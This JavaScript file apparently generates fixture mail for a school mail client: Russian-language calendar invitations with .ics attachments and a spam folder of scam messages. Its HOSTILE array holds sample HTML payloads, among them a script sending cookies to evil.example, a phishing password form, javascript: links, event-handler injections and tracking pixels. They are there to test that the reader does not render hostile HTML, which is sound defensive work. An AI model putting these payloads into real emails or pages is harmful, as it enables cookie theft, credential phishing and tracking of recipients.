// Calendar invitations with .ics files, and the spam folder, including
// letters whose HTML tries to run script or leak the reader's address.
import { invitation } from './attachments.mjs';
import { single } from './letters.mjs';
import { ME, P } from './people.mjs';
import { seeded } from './random.mjs';
import { HOUR, MINUTE } from '../lib/time.mjs';

const CAL = { name: 'Календарь гимназии', address: 'calendar@gimn12-zar.ru' };

function invite(key, { organizer, summary, start, minutes, location, at, prefix = 'Приглашение' }) {
  const uid = `${key}@gimn12-zar.ru`;
  const when = new Date(start).toLocaleString('ru-RU', {
    weekday: 'long',
    day: 'numeric',
    month: 'long',
    hour: '2-digit',
    minute: '2-digit',
  });
  return single(key, {
    from: organizer,
    at,
    kind: 'calendar',
    subject: `${prefix}: ${summary} (${when})`,
    text: `${organizer.name} ${prefix === 'Отменено' ? 'отменил(а) встречу' : 'приглашает вас на встречу'}.\n\n${summary}\nКогда: ${when}, ${minutes} мин\nГде: ${location}\n\nПринять или отклонить приглашение можно в календаре.`,
    attachments: [
      invitation('invite.ics', {
        uid,
        summary,
        start,
        end: start + minutes * MINUTE,
        location,
        organizer,
      }),
    ],
  });
}

export function calendarLetters(c) {
  const letters = [];
  for (let week = 0; week < 8; week++) {
    const day = c.ago(3 + week * 7, 8, 30);
    letters.push(
      ...invite(`director-meeting-${week}`, {
        organizer: P.secretary,
        summary: 'Совещание при директоре',
        start: day + 3 * 24 * HOUR,
        minutes: 45,
        location: 'кабинет директора',
        at: day,
      }),
    );
  }
  const webinars = [
    'Итоги мониторинга функциональной грамотности',
    'Подготовка к ГИА: организационные вопросы',
    'Аттестация педагогов в новом году',
    'Летняя оздоровительная кампания',
  ];
  webinars.forEach((summary, i) => {
    const at = c.ago(5 + i * 12, 13, 0);
    letters.push(
      ...invite(`uo-webinar-${i}`, {
        organizer: P.kovaleva,
        summary,
        start: at + 2 * 24 * HOUR,
        minutes: 90,
        location: 'онлайн, ссылка в приглашении',
        at,
      }),
    );
  });
  [
    'Методическое объединение учителей математики',
    'Малый педсовет по 9-м классам',
    'Встреча с родительским комитетом',
    'Совещание по расписанию',
  ].forEach((summary, i) => {
    const at = c.ago(2 + i * 9, 16, 10);
    letters.push(
      ...invite(`changed-${i}`, {
        organizer: P.secretary,
        summary,
        start: at + 24 * HOUR,
        minutes: 60,
        location: 'кабинет 210',
        at,
        prefix: 'Изменено',
      }),
    );
  });
  [
    'Экскурсия 7-х классов на завод',
    'Встреча с представителями колледжа',
    'Совещание по питанию',
  ].forEach((summary, i) => {
    const at = c.ago(6 + i * 17, 11, 40);
    letters.push(
      ...invite(`cancelled-${i}`, {
        organizer: P.secretary,
        summary,
        start: at + 2 * 24 * HOUR,
        minutes: 60,
        location: 'актовый зал',
        at,
        prefix: 'Отменено',
      }),
    );
  });
  [P.lebedeva, P.sokolov, P.nikitina, P.belova].forEach((who, i) => {
    letters.push(
      ...single(`accepted-${i}`, {
        from: { name: who.name, address: CAL.address },
        to: [ME],
        at: c.ago(1 + i * 6, 9, 20 + i),
        kind: 'calendar',
        subject: `Принято: Педагогический совет — ${who.name}`,
        text: `${who.name} принимает приглашение «Педагогический совет».`,
      }),
    );
  });
  for (const letter of letters)
    if (c.now - letter.sent_at < 2 * 86_400_000) letter.flags.delete('\\Seen');
  return letters;
}

// Letters whose HTML must never run in the reader: script, handlers,
// script links, frames, forms, remote trackers.
const HOSTILE = [
  `<p>Уважаемый пользователь! Ваш почтовый ящик переполнен.</p><script>fetch('https://evil.example/steal?c='+document.cookie)</script><p><a href="javascript:alert(document.domain)">Освободить место</a></p><img src="https://evil.example/pixel.gif?u=e.morozova" width="1" height="1">`,
  `<p>Подтвердите учётную запись, иначе она будет заблокирована через 24 часа.</p><img src="x" onerror="parent.location='https://evil.example/'"><form action="https://evil.example/login" method="post"><input name="password" type="password"><button>Подтвердить</button></form>`,
  `<p>Счёт на оплату во вложении — откройте просмотр.</p><iframe src="https://evil.example/invoice"></iframe><svg onload="alert(1)"><circle r="10"></circle></svg><math><mi xlink:href="javascript:alert(2)">x</mi></math><meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  `<style>body{background:url(https://evil.example/track.png)}</style><p style="background-image:url(https://evil.example/bg.png)">Специальное предложение только сегодня!</p><a href="https://evil.example/offer" onclick="steal()">Получить скидку</a><object data="https://evil.example/x.swf"></object>`,
];

const SPAM = [
  [
    'Вы выиграли iPhone! Заберите приз до конца дня',
    'Поздравляем! Ваш адрес выбран победителем розыгрыша. Для получения приза оплатите доставку 490 ₽.',
  ],
  [
    'Удостоверение о повышении квалификации за 1 день',
    'Курсы 72 часа дистанционно, без экзаменов. Удостоверение установленного образца — 1 900 ₽.',
  ],
  [
    'Увеличим продажи вашей компании в 3 раза',
    'Базы клиентов, рассылки, звонки. Первая неделя бесплатно.',
  ],
  [
    'Ваш ящик будет заблокирован',
    'Мы обнаружили подозрительную активность. Подтвердите пароль по ссылке.',
  ],
  [
    'Бухгалтерия: срочно оплатите задолженность',
    'По договору № 00-17 у вас просрочка. Акт сверки во вложении, оплатите сегодня.',
  ],
  [
    'Заработок от 5 000 ₽ в день без вложений',
    'Работа в интернете, всего 2 часа в день. Подробности на сайте.',
  ],
  ['Кредит для бюджетников под 0%', 'Одобрение за 5 минут, без справок и поручителей.'],
  ['Распродажа школьной формы — скидки до 70%', 'Только до воскресенья! Доставка по всей России.'],
  ['Re: ваш заказ', 'Добрый день, ваш заказ ожидает оплаты. Перейдите по ссылке для оплаты.'],
  ['Диплом любого вуза с занесением в реестр', 'Быстро, конфиденциально, с гарантией.'],
];

export function spamLetters(c) {
  const rnd = seeded(77);
  const letters = [];
  for (let i = 0; i < 26; i++) {
    const [subject, text] = SPAM[i % SPAM.length];
    const hostile = i < HOSTILE.length ? HOSTILE[i] : null;
    const domain = rnd.pick([
      'promo-mail.top',
      'bonus-club.xyz',
      'secure-check.info',
      'best-offer.click',
    ]);
    letters.push(
      ...single(`spam-${i}`, {
        from: {
          name: rnd.pick(['Служба поддержки', 'Администрация', 'Отдел продаж', 'Розыгрыш', '']),
          address: `${rnd.pick(['info', 'noreply', 'support', 'manager'])}${rnd.int(1, 999)}@${domain}`,
        },
        at: c.ago(i * 3 + rnd.int(0, 2), rnd.int(0, 23), rnd.int(0, 59)),
        kind: 'spam',
        folder: 'Spam',
        subject,
        text,
        html: hostile,
        unread: i < 6,
      }),
    );
  }
  return letters;
}
